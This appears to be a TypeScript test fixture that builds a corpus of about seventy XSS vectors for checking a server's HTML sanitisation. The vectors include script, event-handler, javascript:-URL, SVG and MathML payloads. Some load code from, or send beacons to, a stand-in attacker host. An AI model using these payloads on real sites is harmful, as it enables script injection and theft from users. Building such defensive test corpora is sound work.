/**
 * HTML injection vectors for the server's HTML (message bodies, school event texts).
 * Each one, if anything of it ran, calls `top.__xss(id)`, opens a dialog or asks the
 * attacker's host for something; the test page records all three.
 */
export const HOST_ATACANTE = 'https://atacante.vetra.test';

export interface Vetor {
  id: string;
  html: string;
  /** False where the markup is left open on purpose and swallows the text that follows it. */
  textoDepois: boolean;
}

type Modelo = (codigo: string, id: string) => string | [string, false];

const b64 = (texto: string) => Buffer.from(texto).toString('base64');
const entidades = (texto: string, base: 10 | 16) =>
  [...texto].map((c) => (base === 16 ? `&#x${c.charCodeAt(0).toString(16)};` : `&#${c.charCodeAt(0)};`)).join('');

const MODELOS: readonly Modelo[] = [
  // Script elements
  (c) => `<script>${c}</script>`,
  (c) => `<SCRIPT SRC=data:text/javascript,${encodeURIComponent(c)}></SCRIPT>`,
  (_c, id) => `<script src="${HOST_ATACANTE}/${id}.js"></script>`,
  (c) => `<scr<script>ipt>${c}</scr</script>ipt>`,
  (c) => `<script type="module">${c}</script>`,
  (c) => `<<script>${c}//<</script>`,
  (c) => `<noscript><p title="</noscript><img src=x onerror=${c}>"></noscript>`,
  // Event handler attributes
  (c) => `<img src=x onerror=${c}>`,
  (c) => `<img src="x" onerror="${c}" />`,
  (c) => `<img src=x oNeRrOr=${c}>`,
  (c) => `<img src=x onerror\n=${c}>`,
  (c) => `<img/src=x/onerror=${c}>`,
  (c) => `<body onload=${c}>`,
  (c) => `<div onmouseover="${c}">pairar</div>`,
  (c) => `<input autofocus onfocus=${c}>`,
  (c) => `<details open ontoggle=${c}><summary>resumo</summary></details>`,
  (c) => `<video><source onerror=${c}></video>`,
  (c) => `<audio src=x onerror=${c}></audio>`,
  (c) => `<a onclick="${c}" href="#">link</a>`,
  (_c, id) => `<img src=x onerror="alert(${id})">`,
  (_c, id) => `<img src=x onerror="new Image().src='${HOST_ATACANTE}/${id}'">`,
  (c) => `<img src=x onerror="eval(atob('${b64(c)}'))">`,
  // javascript:, data: and other URLs
  (c) => `<a href="javascript:${c}">link</a>`,
  (c) => `<a href="JaVaScRiPt:${c}">link</a>`,
  (c) => `<a href=" javascript:${c}">link</a>`,
  (c) => `<a href="java&#x09;script:${c}">link</a>`,
  (c) => `<a href="data:text/html,<script>${c}</script>">link</a>`,
  (c) => `<a href="data:text/html;base64,${b64(`<script>${c}</script>`)}">link</a>`,
  () => `<a href="vbscript:msgbox(1)">link</a>`,
  (c) => `<img src="javascript:${c}">`,
  (c) => `<iframe src="javascript:${c}"></iframe>`,
  (c) => `<iframe src="data:text/html,<script>${c}</script>"></iframe>`,
  (c) => `<iframe srcdoc="<script>${c}</script>"></iframe>`,
  (c) => `<object data="javascript:${c}"></object>`,
  (c) => `<embed src="javascript:${c}">`,
  (c) => `<form action="javascript:${c}"><button>enviar</button></form>`,
  (c) => `<button formaction="javascript:${c}">enviar</button>`,
  (c) => `<meta http-equiv="refresh" content="0;url=javascript:${c}">`,
  (_c, id) => `<base href="${HOST_ATACANTE}/${id}/">`,
  (_c, id) => `<link rel="stylesheet" href="${HOST_ATACANTE}/${id}.css">`,
  (c) => `<div style="background:url(javascript:${c})">fundo</div>`,
  // SVG
  (c) => `<svg onload=${c}>`,
  (c) => `<svg><script>${c}</script></svg>`,
  (c) => `<svg><a xlink:href="javascript:${c}"><text x="0" y="20">desenho</text></a></svg>`,
  (c) => `<svg><animate onbegin=${c} attributeName=x dur=1s></svg>`,
  (c) => `<svg><set attributeName="onload" to="${c}"/></svg>`,
  (c) => `<svg><foreignObject><img src=x onerror=${c}></foreignObject></svg>`,
  (c) =>
    `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='x' onerror='${c}'/></svg>#x"/></svg>`,
  (_c, id) => `<svg><style>@import '${HOST_ATACANTE}/${id}.css';</style></svg>`,
  // MathML
  (c) => `<math><mtext><table><mglyph><style><img src=x onerror=${c}></style></mglyph></table></mtext></math>`,
  (c) => `<math href="javascript:${c}">clique</math>`,
  (c) => `<math><maction actiontype="statusline" xlink:href="javascript:${c}">x</maction></math>`,
  // Broken and tricky markup
  (c) => [`<img src=x onerror=${c}`, false],
  (c) => `<!--<img src=x onerror=${c}>-->`,
  (c) => `<!--><img src=x onerror=${c}>-->`,
  (c) => `<style><img src=x onerror=${c}></style>`,
  (c) => `<textarea><img src=x onerror=${c}></textarea>`,
  (c) => `<title><img src=x onerror=${c}></title>`,
  (c) => `</p><img src=x onerror=${c}><p>`,
  (c) => `<table><td><img src=x onerror=${c}></td></table>`,
  (c) => `<template><img src=x onerror=${c}></template>`,
  (c) => [`<script>${c}`, false],
  // Nested and mixed encodings
  (c) => `&lt;img src=x onerror=${c}&gt;`,
  (c) => `&amp;lt;script&amp;gt;${c}&amp;lt;/script&amp;gt;`,
  (c) => `%3Cscript%3E${encodeURIComponent(c)}%3C%2Fscript%3E`,
  (c) => `<a href="${entidades('javascript', 16)}:${c}">link</a>`,
  (c) => `<a href="javascript&colon;${c}">link</a>`,
  (c) => `<img src=x onerror="${entidades(c, 10)}">`,
  (c) => `<iframe src="javascript:%74op.__xss${encodeURIComponent(c.slice('top.__xss'.length))}"></iframe>`,
];

/** The corpus, numbered; each vector's code reports its own id. */
export const VETORES: readonly Vetor[] = MODELOS.map((modelo, i) => {
  const id = String(i + 1).padStart(2, '0');
  const saida = modelo(`top.__xss(${i + 1})`, id);
  const [html, textoDepois] = typeof saida === 'string' ? [saida, true] : [saida[0], false];
  return { id, html, textoDepois };
});

/** The vector with harmless text on each side, as the server would send it. */
export function comTextoAoRedor(vetor: Vetor): string {
  return `antes-${vetor.id} ${vetor.html} depois-${vetor.id}`;
}

/** The corpus in groups, so each browser test stays within one screen's first rows. */
export function emLotes(tamanho: number): Vetor[][] {
  const lotes: Vetor[][] = [];
  for (let i = 0; i < VETORES.length; i += tamanho) lotes.push(VETORES.slice(i, i + tamanho));
  return lotes;
}
